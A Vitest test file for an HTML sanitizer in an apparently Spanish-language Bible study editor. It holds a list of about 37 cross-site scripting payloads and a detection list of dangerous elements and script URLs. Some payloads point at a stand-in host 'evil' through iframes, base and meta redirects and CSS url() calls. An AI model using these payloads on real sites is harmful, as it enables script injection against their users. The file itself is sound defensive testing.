import { describe, expect, it } from 'vitest';
import { renderMarkdownLite } from './renderMarkdownLite';
import { sanitizeMarkup } from './sanitizeMarkup';
import { snippetToHtml } from './snippetToHtml';
import { toSafeHtml } from './toSafeHtml';

function parse(html: string): HTMLElement {
  const host = document.createElement('div');
  host.innerHTML = html;
  return host;
}

const forbiddenElements =
  'script, style, link, iframe, frame, frameset, object, embed, applet, form, input, button, textarea, select, meta, base, svg, math, img, video, audio, source, template, noscript';
const urlAttributes = ['href', 'src', 'action', 'formaction', 'xlink:href', 'data', 'srcdoc'];
const executableUrl = /^(?:javascript|vbscript|data):/i;

/** A whole document, so that body and frameset attributes count too. */
function parseDocument(html: string): HTMLElement {
  return new DOMParser().parseFromString(html, 'text/html').documentElement;
}

function dangersIn(host: Element): string[] {
  const found = [...host.querySelectorAll(forbiddenElements)].map((el) => `<${el.localName}>`);
  for (const el of host.querySelectorAll('*')) {
    for (const attr of el.attributes) {
      const compact = [...attr.value].filter((c) => c > ' ').join('');
      if (/^on/i.test(attr.name)) found.push(`@${attr.name}`);
      if (urlAttributes.includes(attr.name) && executableUrl.test(compact))
        found.push(`${attr.name}=${compact}`);
      if (attr.name === 'style' && /url\(|expression|\\/i.test(attr.value))
        found.push(`style=${attr.value}`);
    }
  }
  return found;
}

const payloads = [
  '<script>alert(1)</script>',
  '<scr<script>ipt>alert(1)</scr</script>ipt>',
  '<SCRIPT SRC=https://evil/x.js></SCRIPT>',
  '<img src=x onerror=alert(1)>',
  '<svg onload=alert(1)>',
  '<svg><script>alert(1)</script></svg>',
  '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
  '<a href="javascript:alert(1)">x</a>',
  '<a href="JaVaScRiPt:alert(1)">x</a>',
  '<a href="&#106;avascript:alert(1)">x</a>',
  '<a href="jav&#x09;ascript:alert(1)">x</a>',
  '<a href="  javascript:alert(1)">x</a>',
  '<a href="vbscript:msgbox(1)">x</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
  '<iframe src="https://evil/"></iframe>',
  '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
  '<frameset><frame src="javascript:alert(1)"></frameset>',
  '<object data="https://evil/x.swf"></object>',
  '<embed src="https://evil/x.swf">',
  '<form action="https://evil/"><input name=a><button formaction="javascript:alert(1)">go</button></form>',
  '<meta http-equiv="refresh" content="0;url=https://evil/">',
  '<base href="https://evil/">',
  '<link rel="stylesheet" href="https://evil/x.css">',
  '<style>body{background:url(https://evil/t)}</style>',
  '<div style="background:url(https://evil/t.png)">x</div>',
  '<span style="background-image: u\\72l(https://evil/t)">x</span>',
  '<p style="width: expression(alert(1))">x</p>',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>',
  '<details open ontoggle=alert(1)>x</details>',
  '<body onload=alert(1)>x',
  '<video><source onerror=alert(1)></video>',
  '<input autofocus onfocus=alert(1)>',
  '<font face="Lora" onmouseover="alert(1)">x</font>',
  '<template><script>alert(1)</script></template>',
  '<p><img src="data:image/svg+xml,<svg onload=alert(1)>"></p>',
  '<a href="https://ok/" onclick="alert(1)">x</a>',
];

describe('toSafeHtml', () => {
  it.each(payloads)('defuses %s', (payload) => {
    // The payload is live as written or once the light markup pass has run.
    const live = [
      ...dangersIn(parseDocument(payload)),
      ...dangersIn(parseDocument(sanitizeMarkup(payload))),
    ];
    expect(live).not.toEqual([]);
    expect(dangersIn(parse(toSafeHtml(payload)))).toEqual([]);
    expect(dangersIn(parse(toSafeHtml(renderMarkdownLite(payload))))).toEqual([]);
  });

  it('keeps the sheet HTML of the renderer and the snippets as it is', () => {
    const samples = [
      renderMarkdownLite(
        '# Uno\n## Dos\n### Tres\n> **a** *b* _c_ ~~d~~ ==e==\n- x\n1. y\n---\n\ntexto',
      ),
      snippetToHtml('"Verso" — Juan 3:16 (RVR1909)\n\n> **Juan 3:16:**\n> Nota\n\n'),
      snippetToHtml('\n> 🏛️ **Estudio Léxico Strong — G26**\n> • **Idioma:** Griego\n\n'),
    ];
    for (const html of samples) expect(toSafeHtml(html)).toBe(parse(html).innerHTML);
  });

  it('keeps what the editing surface writes', () => {
    const html =
      '<p style="text-align: center;"><b>a</b><i>b</i><u>c</u><strike>d</strike></p>' +
      '<p><span style="background-color: rgb(254, 240, 138);">e</span>' +
      '<font color="#ff0000" face="Lora" size="4">f</font></p>' +
      '<ul><li>g</li></ul><ol><li>h</li></ol><hr><h3>i<br></h3>' +
      '<p><a href="mailto:pastor@example.org">j</a> <a href="https://example.org/a_b?c=d">k</a></p>';
    expect(toSafeHtml(html)).toBe(parse(html).innerHTML);
  });

  it('makes a link that opens a new window unable to reach back', () => {
    const link = parse(
      toSafeHtml('<a href="https://example.org/" target="_blank">x</a>'),
    ).querySelector('a');
    expect(link?.getAttribute('target')).toBe('_blank');
    expect(link?.getAttribute('rel')).toBe('noopener noreferrer');
  });

  it('keeps the text of dropped elements that held no code', () => {
    expect(parse(toSafeHtml('<form>Amén <img src=x></form>')).textContent).toBe('Amén ');
  });
});
